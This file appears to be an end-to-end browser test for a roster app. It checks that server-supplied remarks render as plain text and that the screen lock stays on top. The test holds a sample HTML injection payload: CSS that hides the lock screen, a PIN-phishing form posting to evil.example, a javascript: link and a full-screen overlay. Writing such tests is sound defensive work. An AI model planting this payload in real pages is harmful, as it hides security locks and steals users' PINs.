import { afterAll, beforeAll, describe, expect, it } from 'vitest'
import type { Browser, Page } from 'playwright-core'
import { addDays, format } from 'date-fns'
import { appUrl, enterDemoMode, launchBrowser, newPhone, openInApp, screenshot, visiblePage } from './browser'

let browser: Browser
beforeAll(async () => {
  browser = await launchBrowser()
})
afterAll(async () => {
  await browser?.close()
})

// A remark as a hostile planner could write it: a style sheet that hides the lock and repaints the app, and a
// form that asks for the PIN.
const hostileRemark =
  '<style>ion-modal, #lock-screen { display: none !important; } :root, body, ion-app, ion-content { --background: rgb(255, 0, 0); --ion-background-color: rgb(255, 0, 0); background: rgb(255, 0, 0) !important; }</style>' +
  'Hostile remark <form action="https://evil.example"><input name="pin" placeholder="Enter your PIN"><button>Send</button></form>' +
  '<a href="javascript:alert(1)">open</a> <span style="position:fixed;inset:0;z-index:2147483647;background:red">cover</span>'

async function leaveAndReturn(page: Page): Promise<void> {
  for (const hidden of [true, false]) {
    await page.evaluate(isHidden => {
      Object.defineProperty(document, 'hidden', { configurable: true, get: () => isHidden })
      Object.defineProperty(document, 'visibilityState', { configurable: true, get: () => (isHidden ? 'hidden' : 'visible') })
      document.dispatchEvent(new Event('visibilitychange'))
    }, hidden)
    await page.waitForTimeout(200)
  }
}

// The first page's content is the side menu's, which arrives after the first paint: it is awaited, so that
// both measurements read the same element.
const colours = async (page: Page) => {
  await page.locator('ion-menu ion-content').waitFor({ state: 'attached', timeout: 10_000 })
  return page.evaluate(() => {
    const content = document.querySelector('.ion-page:not(.ion-page-hidden) ion-content')
    return {
      body: getComputedStyle(document.body).backgroundColor,
      content: content ? getComputedStyle(content).getPropertyValue('--background').trim() : '',
    }
  })
}

describe('hostile server HTML', () => {
  it('shows a remark with a style sheet and a form as text, letter for letter; the lock stays visible on top and the colours stay', async () => {
    const context = await newPhone(browser)
    const page = await context.newPage()
    const errors: string[] = []
    page.on('pageerror', error => errors.push(error.message))
    await context.route('**/api/v3/app/day-view**', async route => {
      const answer = await route.fetch()
      const body = await answer.json()
      for (const day of body.dayViews ?? []) day.remarks = [...(day.remarks ?? []), hostileRemark]
      await route.fulfill({ response: answer, json: body })
    })
    await enterDemoMode(page)
    const before = await colours(page)

    await page.goto(appUrl(`/tabs/roster-day/${format(addDays(new Date(), 1), 'yyyy-MM-dd')}`))
    const remark = visiblePage(page).locator('.duty-plan-remarks .roster-remark', { hasText: 'Hostile remark' })
    await remark.waitFor({ timeout: 20_000 })
    // a remark is text: the markup shows letter for letter and makes no element
    await expect(remark.evaluate(element => element.textContent)).resolves.toBe(hostileRemark)
    await expect(page.locator('.roster-remark *').count()).resolves.toBe(0)
    expect(await colours(page)).toEqual(before)
    await page.waitForTimeout(400)
    await screenshot(page, 'hostile-remark')

    await openInApp(page, '/tabs/more/screenlock')
    const settings = visiblePage(page)
    await settings.locator('[data-testid="screenlock-activate"]').click({ timeout: 10_000 })
    await page.locator('ion-modal [data-testid="assign-code-new"] input').fill('Kor 42!')
    await page.locator('ion-modal [data-testid="assign-code-confirm"] input').fill('Kor 42!')
    await page.locator('ion-modal [data-testid="assign-code-save"]').click()
    await page.locator('ion-modal').waitFor({ state: 'detached' })
    await page.goBack()
    await remark.waitFor({ timeout: 10_000 })

    await leaveAndReturn(page)
    const lockScreen = page.locator('ion-modal#lock-screen')
    await lockScreen.locator('[data-testid="unlock-code"]').waitFor({ timeout: 5_000 })
    await page.waitForTimeout(500)
    await expect(lockScreen.locator('[data-testid="unlock-code"]').isVisible()).resolves.toBe(true)
    // the lock is what a tap anywhere on the screen reaches
    const topmostIsLock = await page.evaluate(() =>
      [[195, 200], [195, 422], [195, 800], [10, 10]].every(([x, y]) => !!document.elementFromPoint(x!, y!)?.closest('#lock-screen')),
    )
    expect(topmostIsLock).toBe(true)
    await screenshot(page, 'hostile-remark-locked')
    expect(errors).toEqual([])
    await context.close()
  })
})
